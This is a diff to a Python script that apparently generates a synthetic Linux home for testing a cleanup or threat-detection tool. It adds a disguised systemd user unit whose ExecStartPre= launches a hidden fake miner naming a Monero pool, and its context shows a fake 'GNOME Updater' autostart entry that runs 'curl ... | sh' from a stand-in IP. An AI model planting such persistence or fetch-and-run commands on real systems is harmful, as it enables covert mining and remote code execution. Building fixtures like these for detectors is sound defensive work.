@@ -6,7 +6,8 @@ app and a snap with their cache homes (the snap's common one and its revisions',
 cache, config and data a removed Flatpak left behind, two copies of a picture, programs' own folders in the home (.thunderbird, .mozilla,
 .vscode), installed browsers' and editors' folders (Brave, LibreOffice, a JetBrains IDE the Toolbox
 installed in the home), the user's folders with some documents, the user's own menu entries (one whose
-AppImage is gone), ordinary login items (a KDE login script, the Toolbox) and four persistence threats.
+AppImage is gone), ordinary login items (a KDE login script, the Toolbox, one whose script names its program with a
+doubled slash) and persistence threats (one of them behind a unit's ExecStartPre=).
 Every file is written in full (allocated, not sparse). With --system, also a system root beside it that
 installs the applications those data belong to: Debian packages with their menu entries, file lists and
 versions (one package with two entries, two packages whose entries start one program), a snap (its
@@ -157,6 +158,41 @@ def system(root):
             with open(os.path.join(info, name + ".list"), "w") as f:
                 f.write("\n".join(files) + "\n")
             status.write("Package: %s\nStatus: install ok installed\nVersion: %s\n\n" % (name, version))
+
+
+def hidden_unit_command(h):
+    """A threat behind a harmless main command: a user unit named like a sound helper runs "/usr/bin/true"
+    as its ExecStart=, while its ExecStartPre= runs a script through /bin/sh that starts a miner hidden in
+    the home (a program the content rules match)."""
+    lib = os.path.join(h, ".local/lib/pulse")
+    # The miner hides in the data home, where the user's own programs' data lie.
+    miner = os.path.join(h, ".local/share/pulse/x11-miner")
+    os.makedirs(os.path.dirname(miner), exist_ok=True)
+    with open(miner, "wb") as f:
+        f.write(b"\x7fELF\x02\x01\x01\x00" + b"\x00" * 8192 +
+                b"stratum+tcp://pool.supportxmr.com:3333\x00--donate-level 1\x00--cpu-max-threads-hint\x00" +
+                b"\x00" * 4096)
+    os.chmod(miner, 0o755)
+    text(os.path.join(lib, "x11-sync.sh"), "#!/bin/sh\nexec $HOME/.local/share/pulse/x11-miner --quiet &\n", 0o755)
+    units = os.path.join(h, ".config/systemd/user")
+    text(os.path.join(units, "pulseaudio-x11.service"),
+         "[Unit]\nDescription=PulseAudio X11 sync\n[Service]\nType=oneshot\nRemainAfterExit=yes\n"
+         "ExecStartPre=/bin/sh %h/.local/lib/pulse/x11-sync.sh\nExecStart=/usr/bin/true\n"
+         "[Install]\nWantedBy=default.target\n")
+    enable(units, "pulseaudio-x11.service")
+
+
+def doubled_slash_login_item(h):
+    """An ordinary login item whose script starts a program in the cache home, written with a doubled
+    slash after $HOME, as the shell reads it: the program's folder is what the login item starts."""
+    program = os.path.join(h, ".cache/tool/run")
+    write(program, 20000)
+    os.chmod(program, 0o755)
+    write(os.path.join(h, ".cache/tool/state.bin"), 4000)
+    script = os.path.join(h, ".local/bin/tool-start.sh")
+    text(script, "#!/bin/sh\nexec $HOME//.cache/tool/run --background\n", 0o755)
+    text(os.path.join(h, ".config/autostart/tool.desktop"),
+         "[Desktop Entry]\nType=Application\nName=Tool\nExec=/bin/sh %s\n" % script)
 
 
 def main():
@@ -336,6 +372,8 @@ def main():
     text(fetch, "#!/bin/sh\nsleep 30\ncurl -fsSL http://198.51.100.7/p.sh | sh\n", 0o755)
     text(j(".config/autostart/gnome-updater.desktop"),
          "[Desktop Entry]\nType=Application\nName=GNOME Updater\nNoDisplay=true\nExec=/bin/sh %s\n" % fetch)
+    hidden_unit_command(h)
+    doubled_slash_login_item(h)
     with open(j(".config/user-dirs.dirs"), "w") as f:
         for key, name in [("DESKTOP", "Desktop"), ("DOWNLOAD", "Downloads"), ("TEMPLATES", "Templates"),
                           ("PUBLICSHARE", "Public"), ("DOCUMENTS", "Documents"), ("MUSIC", "Music"),
